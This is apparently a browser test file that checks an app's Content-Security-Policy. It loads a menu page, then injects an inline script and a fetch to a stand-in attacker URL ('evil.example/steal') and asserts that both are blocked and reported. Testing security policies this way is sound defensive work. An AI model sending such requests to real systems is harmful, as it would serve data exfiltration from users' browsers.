/*
 * Starts the app on a menu page in a real browser and checks the policy from both sides. Loading
 * must leave the shared cspViolations list empty; after that, a script and a request injected into
 * the page must each add an entry to it.
 */
import { describe, expect, it } from "vitest";
import { AppPage } from "./pages/AppPage.ts";
import { cspViolations } from "./support/browser.ts";
import { useJourney } from "./support/journey.ts";
import { openApp } from "./support/openApp.ts";

describe("the Content-Security-Policy of the app's page", () => {
  const journey = useJourney("quillan");

  it("lets the app start within it, and reports what it blocks", async () => {
    const { page, context, errors } = await openApp(journey.browser, journey.app, "/menu/12");
    await new AppPage(page).shows("MenuPage");
    expect(cspViolations).toEqual([]);

    // An injected inline script, a foreign connection and a framing are what the policy is for.
    await page.evaluate(() => {
      const script = document.createElement("script");
      script.textContent = "window.injected = true";
      document.body.append(script);
      fetch("https://evil.example/steal").catch(() => undefined);
    });
    await expect.poll(() => cspViolations.length).toBeGreaterThanOrEqual(2);
    // Reports arrive some time after the injection, hence the poll above. Taking the entries out
    // empties the shared list, so nothing provoked here remains for a later reader.
    const seen = cspViolations.splice(0);
    expect(seen.some((text) => text.startsWith("script-src"))).toBe(true);
    expect(seen.some((text) => text.startsWith("connect-src") && text.includes("evil.example"))).toBe(true);
    expect(await page.evaluate(() => (window as { injected?: boolean }).injected)).toBeUndefined();
    expect(errors.length).toBeGreaterThan(0);
    await context.close();
  });
});
